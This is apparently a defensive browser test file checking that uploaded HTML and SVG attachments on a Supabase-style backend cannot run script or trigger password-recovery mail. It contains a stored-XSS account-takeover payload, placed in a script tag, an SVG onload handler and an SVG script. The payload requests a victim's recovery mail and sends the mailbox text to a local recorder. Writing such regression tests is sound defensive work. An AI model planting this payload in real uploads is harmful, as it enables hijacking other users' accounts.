// A stored file shares the backend's origin with the mailbox and the e-mail-link endpoints. An
// uploaded HTML page and SVG that try to take over another account are opened in the browser: no
// script of theirs may run, no mail may be asked for, and the images users upload still show.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { describe, it, expect, beforeAll, afterAll } from 'vitest';
import WebSocket from 'ws';
import { createClient } from '@supabase/supabase-js';
import type { Browser } from 'playwright-core';
import { admin, launch, mailbox, newContext, stack, uniqueEmail } from './browser';

let browser: Browser;
let recorder: http.Server;
const hits: string[] = [];
let recorderUrl = '';

beforeAll(async () => {
  browser = await launch();
  // Any request here means a script of a stored file ran.
  recorder = http.createServer((req, res) => { hits.push(req.url ?? ''); res.end('ok'); });
  await new Promise<void>((r) => recorder.listen(0, '127.0.0.1', () => r()));
  recorderUrl = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await browser?.close();
  await new Promise((r) => recorder?.close(r));
});

/** The takeover of the first wave: ask a recovery mail for the victim, read the link from the mailbox. */
const attack = (tag: string, victim: string) => `
  const s = ${JSON.stringify(stack())};
  fetch(s.url + '/auth/v1/recover', { method: 'POST', headers: { apikey: s.anonKey, 'content-type': 'application/json' }, body: JSON.stringify({ email: ${JSON.stringify(victim)} }) })
    .then(() => fetch(s.url + '/auth/v1/mailbox.html')).then((r) => r.text())
    .then((t) => { location.href = ${JSON.stringify(recorderUrl)} + '/${tag}?mail=' + encodeURIComponent(t.slice(0, 200)); });
  document.title = 'RAN';
  new Image().src = ${JSON.stringify(recorderUrl)} + '/${tag}-img';`;

describe('stored files', () => {
  it('an uploaded HTML page and SVG opened in the browser run no script; an uploaded picture still shows', async () => {
    const victim = uniqueEmail('victim');
    const attacker = uniqueEmail('attacker');
    const svc = admin();
    await svc.auth.admin.createUser({ email: victim, password: 'clave-victima-1', email_confirm: true });
    const made = await svc.auth.admin.createUser({ email: attacker, password: 'clave-atacante-1', email_confirm: true });
    const uid = made.data.user!.id;
    const { url, anonKey } = stack();
    const them = createClient(url, anonKey, { auth: { persistSession: false, autoRefreshToken: false }, realtime: { transport: WebSocket as any } });
    expect((await them.auth.signInWithPassword({ email: attacker, password: 'clave-atacante-1' })).error).toBeNull();

    const files: [string, string, string][] = [
      ['page.html', 'text/html', `<!doctype html><title>hola</title><p>Mira esto</p><script>${attack('html', victim)}</script>`],
      ['pic.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${attack('svg-onload', victim).replace(/"/g, '&quot;')}"><script>${attack('svg', victim).replace(/</g, '&lt;')}</script></svg>`],
    ];
    const bucket = them.storage.from('attachments');
    const addresses: string[] = [];
    for (const [name, type, body] of files) {
      const path = `posts/${uid}/${Date.now()}_${name}`;
      expect((await bucket.upload(path, new Blob([body], { type }), { contentType: type })).error).toBeNull();
      addresses.push(bucket.getPublicUrl(path).data.publicUrl);
    }
    // A tiny PNG: pictures keep showing inline.
    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
    const pngPath = `posts/${uid}/${Date.now()}_pic.png`;
    expect((await bucket.upload(pngPath, new Blob([png], { type: 'image/png' }), { contentType: 'image/png' })).error).toBeNull();

    const ctx = await newContext(browser, { acceptDownloads: true });
    const page = await ctx.newPage();
    const downloads: string[] = [];
    page.on('download', (d) => downloads.push(d.url()));
    for (const address of addresses) {
      await page.goto(address).catch((e: Error) => expect(e.message).toMatch(/Download is starting|ERR_ABORTED/));
      await page.waitForTimeout(1000);
      expect(await page.title()).not.toBe('RAN');
      expect(hits).toEqual([]);
    }
    // Opened directly, each file is handed over as a download instead of a page of this origin.
    expect(downloads).toEqual(addresses);
    // Framed or embedded from a page, neither runs either; the SVG as a picture is drawn without script.
    await page.goto(`${url}/health`);
    await page.setContent(`<iframe src="${addresses[0]}"></iframe><object data="${addresses[1]}"></object>
      <img id="svg" src="${addresses[1]}"><img id="png" src="${bucket.getPublicUrl(pngPath).data.publicUrl}">`);
    await page.waitForFunction(() => (document.getElementById('png') as HTMLImageElement).complete);
    expect(await page.evaluate(() => (document.getElementById('png') as HTMLImageElement).naturalWidth)).toBe(1);
    await page.waitForTimeout(1500);
    expect(await page.title()).not.toBe('RAN');
    expect(hits).toEqual([]);

    // Nothing asked for a mail, and the victim's password is still the only way in.
    expect((await mailbox(victim)).filter((m) => /recupera|contraseña/i.test(m.subject))).toEqual([]);
    const me = createClient(url, anonKey, { auth: { persistSession: false, autoRefreshToken: false }, realtime: { transport: WebSocket as any } });
    expect((await me.auth.signInWithPassword({ email: victim, password: 'clave-victima-1' })).error).toBeNull();
    await ctx.close();
  });
});
